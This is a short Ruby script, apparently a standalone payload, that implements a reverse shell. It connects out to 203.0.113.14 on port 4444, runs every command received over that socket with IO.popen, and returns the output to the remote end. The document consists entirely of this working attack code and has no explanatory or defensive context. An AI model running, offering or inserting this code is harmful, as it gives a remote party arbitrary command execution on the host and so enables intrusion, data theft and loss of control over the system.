require 'socket'
c = TCPSocket.new("203.0.113.14", 4444)
while (cmd = c.gets)
  IO.popen(cmd, "r") { |io| c.print io.read }
end
